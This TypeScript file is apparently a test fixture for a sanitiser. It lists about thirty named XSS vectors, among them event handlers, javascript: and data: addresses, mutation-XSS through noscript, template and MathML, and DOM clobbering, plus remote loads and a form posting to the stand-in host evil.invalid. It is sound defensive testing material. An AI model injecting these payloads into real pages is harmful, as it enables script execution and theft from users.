/**
 * Our own corpus of hostile markup, one entry per known class of attack. A vector that runs
 * script calls `__xss(name)`; one that loads from elsewhere names the host `evil.invalid`. The
 * detector watches for both; nothing of either may happen on any rich-text surface.
 */
export const EVIL_HOST = 'evil.invalid';
const remote = (path: string) => `http://${EVIL_HOST}/${path}`;

export interface Vector {
  name: string;
  markup: string;
  /** Leaves the parser inside an element it never closes, so it has to travel alone. */
  unbalanced?: boolean;
}

export const XSS_VECTORS: readonly Vector[] = [
  { name: 'event handler', markup: `<img src="x" onerror="__xss('event handler')">` },
  { name: 'svg onload', markup: `<svg onload="__xss('svg onload')"><circle r="4"/></svg>` },
  { name: 'body onload', markup: `<body onload="__xss('body onload')">` },
  {
    name: 'details ontoggle',
    markup: `<details open ontoggle="__xss('details ontoggle')"><summary>x</summary></details>`,
  },
  { name: 'script element', markup: `<script>__xss('script element')</script>` },
  {
    name: 'javascript address',
    markup: `<a href="javascript:__xss('javascript address')" id="js-link">看看</a>`,
  },
  { name: 'encoded javascript address', markup: `<a href="&#106;avascript&#58;__xss('encoded')">看看</a>` },
  { name: 'data address', markup: `<a href="data:text/html,<script>__xss('data')</script>">看看</a>` },
  { name: 'iframe srcdoc', markup: `<iframe srcdoc="<script>parent.__xss('srcdoc')</script>"></iframe>` },
  { name: 'iframe javascript', markup: `<iframe src="javascript:parent.__xss('iframe js')"></iframe>` },
  {
    name: 'object data',
    markup: `<object data="data:text/html,<script>parent.__xss('object')</script>"></object>`,
  },
  { name: 'embed', markup: `<embed src="${remote('x.swf')}">` },
  {
    name: 'svg namespace confusion',
    markup: `<svg><foreignObject><img src="x" onerror="__xss('svg ns')"></foreignObject></svg>`,
  },
  {
    name: 'mathml namespace confusion',
    markup: `<math><mtext><table><mglyph><style><img src="x" onerror="__xss('mathml')">`,
    unbalanced: true,
  },
  {
    name: 'mutation through noscript',
    markup: `<noscript><p title="</noscript><img src=x onerror=__xss('noscript')>"></p></noscript>`,
    unbalanced: true,
  },
  {
    name: 'mutation through a template',
    markup: `<template><img src=x onerror="__xss('template')"></template><form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss('form mxss')>`,
    unbalanced: true,
  },
  { name: 'base element', markup: `<base href="${remote('')}"><img src="relative.png">` },
  {
    name: 'form action',
    markup: `<form action="javascript:__xss('form')"><button id="form-button">提交</button></form>`,
  },
  {
    name: 'form to elsewhere',
    markup: `<form action="${remote('steal')}" method="post"><input name="p"></form>`,
  },
  { name: 'meta refresh', markup: `<meta http-equiv="refresh" content="0;url=javascript:__xss('meta')">` },
  { name: 'style import', markup: `<style>@import url("${remote('a.css')}");</style>` },
  { name: 'inline style picture', markup: `<div style="background:url(${remote('bg.png')})">背景</div>` },
  { name: 'link stylesheet', markup: `<link rel="stylesheet" href="${remote('b.css')}">` },
  {
    name: 'dom clobbering',
    markup: `<img name="cookie"><form id="__xss"><input name="call"></form><a id="defaultView">x</a>`,
  },
  { name: 'remote picture', markup: `<p>看图<img src="${remote('pixel.gif')}"></p>` },
  { name: 'protocol-relative picture', markup: `<img src="//${EVIL_HOST}/pr.gif">` },
  { name: 'srcset', markup: `<img src="/x.png" srcset="${remote('s.png')} 2x">` },
  { name: 'svg use', markup: `<svg><use href="${remote('s.svg#a')}"></use></svg>` },
  { name: 'video poster', markup: `<video poster="${remote('poster.png')}"></video>` },
  { name: 'audio source', markup: `<audio src="${remote('a.mp3')}" autoplay></audio>` },
  {
    name: 'utf-7 and entities',
    markup: `+ADw-script+AD4-__xss('utf7')+ADw-/script+AD4-&lt;img src=x onerror=__xss('entity')&gt;`,
  },
  { name: 'attribute breakout', markup: `<img src="x" alt="a" onerror="__xss('breakout')"/ ">` },
];

/**
 * The documents a surface is shown: one holding every vector that closes what it opens, then each
 * of the others on its own (one left open would swallow the vectors after it).
 */
export const VECTOR_DOCUMENTS: readonly string[] = [
  XSS_VECTORS.filter((v) => !v.unbalanced)
    .map((v) => `<div>${v.markup}</div>`)
    .join('\n'),
  ...XSS_VECTORS.filter((v) => v.unbalanced).map((v) => v.markup),
];
